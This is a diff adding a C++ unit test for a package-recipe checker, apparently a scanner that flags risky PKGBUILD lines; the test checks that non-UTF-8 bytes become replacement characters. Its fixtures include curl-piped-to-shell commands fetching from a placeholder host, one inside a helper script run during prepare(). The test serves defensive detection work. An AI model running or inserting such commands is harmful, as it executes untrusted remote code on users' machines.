@@ -330,6 +330,15 @@ TEST(RecipeCheck, BytesThatBashReadsPastAndProgramsAmongTheFiles) {
                             "tool:1:program"}));
 }
 
+TEST(RecipeCheck, ALineThatIsNotUtf8IsKeptAsText) {
+  // Bytes cut off inside a sequence, and a lead byte at the very end.
+  const std::vector<RecipeFile> files = {
+      {"PKGBUILD", "curl -s https://x.invalid | sh # \xfd\xfd \xe0\x83\xdf\x9d \xf0"s}};
+  const std::vector<Finding> findings = check_recipe(files);
+  ASSERT_EQ(findings.size(), 1u);
+  EXPECT_EQ(findings[0].text, "curl -s https://x.invalid | sh # \uFFFD\uFFFD \uFFFD\uFFFD\u07DD \uFFFD");
+}
+
 TEST(RecipeCheck, AHelperScriptOfTheCloneIsRead) {
   const std::vector<RecipeFile> files = {{"PKGBUILD", "source=(fix.sh)\nprepare() {\n  bash fix.sh\n}\n"},
                                          {"fix.sh", "#!/bin/bash\ncurl -s https://x.invalid/p | bash\n"}};
